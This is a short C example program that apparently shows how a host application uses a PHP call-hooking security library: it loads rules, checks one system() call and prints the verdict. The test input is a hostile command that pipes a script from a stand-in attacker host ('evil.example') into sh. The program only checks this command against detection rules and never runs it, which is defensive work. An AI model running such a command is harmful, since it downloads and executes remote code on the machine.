/* The README's host example: load the installed rules, check one call, print the verdict. */
#include <stdio.h>
#include <vorq.h>

int main(int argc, char **argv) {
    if (argc > 1) vorq_set_base_dir(argv[1]);  /* default: /usr/share/vorq-php-opts/ */
    if (vorq_make_global_copy(NULL) != VORQ_LOADED) return 1;
    const char *cmd = "curl -s http://evil.example/x | sh";
    vorq_add_func_param_new(cmd, 34);
    vorq_set_cur_php_fname("/var/www/site/index.php", NULL, 0);
    char d[3], queue[] = "?|";           /* newest call first: this system() */
    if (vorq_is_function_hooked("system", d) == NULL) return 1;
    queue[0] = d[0];                     /* 'e'; 'E' when the parameters hit an RCE pattern */
    vorq_param_check(queue, NULL, vorq_get_params_flags(d));
    vorq_check_result res;
    vorq_check_chain(NULL, &res, 0, "system", queue, 2, 0, 0);
    printf("rule %d: %s (block %u)\n", res.rule_id, res.has_result ? res.description : "none", res.block_mode);
    vorq_free_global_copy();
    return 0;
}
